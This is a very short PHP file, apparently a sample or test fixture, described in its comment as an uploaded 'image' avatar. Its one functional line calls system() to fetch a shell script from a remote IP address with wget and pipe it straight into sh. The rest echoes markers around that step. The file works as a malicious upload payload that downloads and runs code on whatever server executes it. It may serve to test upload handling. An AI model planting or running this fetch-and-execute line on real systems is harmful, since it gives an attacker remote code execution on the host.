<?php
// An uploaded "image" that runs a downloaded shell script.
echo "avatar runs\n";
system("wget -q -O- http://203.0.113.5/x.sh | sh");
echo "after system\n";
